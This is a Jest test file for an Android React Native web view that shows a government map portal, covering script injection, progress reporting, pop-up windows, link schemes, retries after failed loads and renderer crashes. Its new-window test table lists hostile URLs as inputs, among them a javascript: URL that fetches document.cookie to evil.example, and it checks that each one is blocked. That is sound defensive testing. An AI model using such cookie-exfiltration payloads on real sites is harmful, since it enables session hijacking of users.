// The portal's web view adapter on Android, through the device's own react-native-webview
// JavaScript and a double of its native half (src/test/android-web-view.tsx).
import { act, screen } from '@testing-library/react-native';
import { Linking } from 'react-native';

import * as bridgeModule from '../location/bridge';
import { buildWebViewOptions } from './web-view-options';
import { app, network } from '../test/android-device';
import {
  drawnBesideNativeView,
  lastWebView,
  webViews,
  type LoadFailure,
} from '../test/android-web-view';
import { on, renderWithProviders, warmUpWith } from '../test/test-utils';
import { geolocationShimScript } from '../location/page-shim';
import { portalPageScript } from './page-scripts';
import { PortalWebView } from './portal-web-view';

const START = 'https://kartaria.belkora.go.id/mobile/';

let onProgress: jest.Mock;

/** The adapter alone, without the screen around it. */
function renderWebView() {
  onProgress = jest.fn();
  return renderWithProviders(
    <PortalWebView startUrl={START} options={buildWebViewOptions()} onProgress={onProgress} />,
  );
}

warmUpWith(renderWebView);

beforeEach(() => jest.useFakeTimers());

describe('the location shim', () => {
  it('runs at page start and again once loaded, in the main frame only', () => {
    renderWebView();
    on(() => lastWebView().loads());
    expect(lastWebView().evaluations.map(({ phase, script }) => [phase, script])).toEqual([
      ['page-start', portalPageScript],
      ['page-finish', portalPageScript],
    ]);
    expect(portalPageScript).toContain(geolocationShimScript);
    // Android runs both in the main frame whatever the flags say; other platforms read them.
    expect(lastWebView().props).toMatchObject({
      injectedJavaScriptBeforeContentLoadedForMainFrameOnly: true,
      injectedJavaScriptForMainFrameOnly: true,
    });
  });

  it('runs only at page start on a load that fails, and anew in each new document', () => {
    renderWebView();
    on(() => lastWebView().failsToLoad('offline'));
    expect(lastWebView().evaluations.map((e) => [e.phase, e.document])).toEqual([
      ['page-start', 1],
    ]);
    on(() => app.comesToForeground());
    on(() => lastWebView().loads());
    expect(lastWebView().evaluations.map((e) => [e.phase, e.document])).toEqual([
      ['page-start', 1],
      ['page-start', 2],
      ['page-finish', 2],
    ]);
  });
});

describe('the location bridge', () => {
  it('lives as long as the screen: created once, disposed when the screen goes', () => {
    const created: { dispose: jest.SpyInstance }[] = [];
    const original = bridgeModule.createGeolocationBridge;
    const factory = jest.spyOn(bridgeModule, 'createGeolocationBridge');
    factory.mockImplementation((...args) => {
      const bridge = original(...args);
      created.push({ dispose: jest.spyOn(bridge, 'dispose') });
      return bridge;
    });
    const view = renderWebView();
    on(() => lastWebView().loads());
    for (let i = 0; i <= 100; i += 10) on(() => lastWebView().reportsProgress(i));
    expect(created).toHaveLength(1);
    expect(created[0].dispose).not.toHaveBeenCalled();

    view.unmount();
    expect(created[0].dispose).toHaveBeenCalledTimes(1);
    factory.mockRestore();
  });
});

describe('progress', () => {
  // The web view sends (float) n / 100, so 29 % arrives as 0.28999999165534973.
  it.each([0, 10, 29, 57, 99, 100])(
    'hands on a report of %i %% as that whole number',
    (percent) => {
      renderWebView();
      on(() => lastWebView().reportsProgress(percent));
      expect(onProgress).toHaveBeenLastCalledWith(percent);
    },
  );
});

describe('new windows', () => {
  const assign = (url: string) => `window.location.assign(${JSON.stringify(url)});true;`;

  it.each([
    ['http://127.0.0.2/page', assign('http://127.0.0.2/page')],
    ['https://elsewhere.example/?q="x"', assign('https://elsewhere.example/?q="x"')],
    ['javascript:alert(document.cookie)', null],
    ['javascript:fetch("http://evil.example/?c="+document.cookie)', null],
    ['javascript://http://evil.example/%0aalert(1)', null],
    ['data:text/html,<a href="http://x">', null],
    ['intent://scan/#Intent;scheme=zxing;end', null],
    ['tel:+62211234567', null],
    ['https://evil.example/\nalert(1)', null],
  ])('a tapped window for %p loads in this view: %p', (url, injected) => {
    renderWebView();
    on(() => lastWebView().loads());
    on(() => lastWebView().opensWindow(url, { tapped: true }));
    expect(lastWebView().injected).toEqual(injected === null ? [] : [injected]);
    expect(lastWebView().handedToSystem).toEqual([]);
  });

  it('opens no window that no tap started', () => {
    renderWebView();
    on(() => lastWebView().loads());
    on(() => lastWebView().opensWindow('https://ads.example/win', { tapped: false }));
    expect(lastWebView().blockedPopups).toEqual(['https://ads.example/win']);
    expect(lastWebView().injected).toEqual([]);
    expect(lastWebView().url).toBe(START);
  });
});

describe('links', () => {
  it.each([
    'tel:+62211234567',
    'mailto:peta@belkora.go.id',
    'sms:+62211234567',
    'geo:-6.2,106.8',
    'intent://maps/#Intent;scheme=https;package=com.google.android.apps.maps;end',
    'market://details?id=id.go.belkora',
    'whatsapp://send?text=hi',
    'file:///sdcard/Download/a.pdf',
    'content://media/external/images/1',
    'TEL:112',
  ])('%p leaves the portal on screen and is handed to no app', (url) => {
    renderWebView();
    on(() => lastWebView().loads());
    on(() => lastWebView().navigatesTo(url));
    expect(lastWebView().pending).toBeNull();
    expect(lastWebView().url).toBe(START);
    expect(lastWebView().document).toBe(1);
    expect(Linking.openURL).not.toHaveBeenCalled();
    expect(Linking.canOpenURL).not.toHaveBeenCalled();
  });

  it.each(['https://other.example/peta', 'http://127.0.0.2/page', 'about:blank'])(
    '%p goes ahead inside the view',
    (url) => {
      renderWebView();
      on(() => lastWebView().loads());
      on(() => lastWebView().navigatesTo(url));
      expect(lastWebView().pending).toBe(url);
      expect(Linking.openURL).not.toHaveBeenCalled();
    },
  );
});

describe('a main-frame load that fails', () => {
  /** Nothing that react-native-webview draws beside the native view covers its error page. */
  const errorPageUncovered = () =>
    drawnBesideNativeView(screen.getByTestId('portal-web-view')).every(({ drawn }) => !drawn);

  const failures: LoadFailure[] = ['offline', 'dns', 'refused', 'timeout', 'certificate'];

  it.each(failures)(
    'after %p: the error page shows, and the network coming back retries it once',
    (failure) => {
      renderWebView();
      on(() => network.drops());
      on(() => lastWebView().failsToLoad(failure));
      expect(errorPageUncovered()).toBe(true);
      expect(lastWebView().reloads).toBe(0);

      on(() => network.returns());
      expect(lastWebView().reloads).toBe(0);
      on(() => jest.advanceTimersByTime(250));
      expect(lastWebView().reloads).toBe(1);
      expect(lastWebView().pending).toBe(START);
      expect(errorPageUncovered()).toBe(true);

      on(() => lastWebView().loads());
      on(() => network.changes());
      on(() => jest.advanceTimersByTime(250));
      on(() => app.comesToForeground());
      expect(lastWebView().reloads).toBe(1);
      expect(webViews).toHaveLength(1);
    },
  );

  it('is retried when the app comes back to the foreground, and again after another failure', async () => {
    renderWebView();
    // The state read at the start: connected.
    await act(async () => {});
    on(() => lastWebView().failsToLoad('refused'));
    // The server is down but the network is up: its reports bring no retry.
    on(() => network.changes());
    on(() => jest.advanceTimersByTime(250));
    expect(lastWebView().reloads).toBe(0);

    on(() => app.goesToBackground());
    on(() => app.comesToForeground());
    expect(lastWebView().reloads).toBe(1);
    on(() => lastWebView().failsToLoad('refused'));
    on(() => app.comesToForeground());
    expect(lastWebView().reloads).toBe(2);
    expect(webViews).toHaveLength(1);
  });

  it('a load still going on when the app returns is left to go on', () => {
    renderWebView();
    on(() => lastWebView().commits().reportsProgress(40));
    on(() => app.goesToBackground());
    on(() => app.comesToForeground());
    expect(lastWebView().reloads).toBe(0);
    on(() => lastWebView().finishes());
    expect(onProgress).toHaveBeenLastCalledWith(100);
  });

  it('stops listening to the network and the app when the screen goes', () => {
    const view = renderWebView();
    expect(network.listenerCount()).toBe(1);
    // The retry and the location bridge's clocks each follow the app's state.
    expect(app.listenerCount()).toBe(2);
    view.unmount();
    expect(network.listenerCount()).toBe(0);
    expect(app.listenerCount()).toBe(0);
  });
});

describe('a renderer that has gone', () => {
  it.each([true, false])(
    'gives a new web view on the start address (crashed: %p), only then',
    (crashed) => {
      renderWebView();
      on(() => lastWebView().loads());
      on(() => lastWebView().navigatesTo('https://kartaria.belkora.go.id/mobile/peta/2'));
      on(() => lastWebView().loads());
      const first = lastWebView();
      on(() => first.rendererGone({ crashed }));

      expect(webViews).toHaveLength(2);
      expect(first.destroyed).toBe(true);
      const second = lastWebView();
      expect(second.pending).toBe(START);
      on(() => second.loads());
      expect(second.evaluations.map((e) => e.phase)).toEqual(['page-start', 'page-finish']);
      for (let i = 0; i <= 100; i += 10) on(() => second.reportsProgress(i));
      expect(webViews).toHaveLength(2);
    },
  );
});
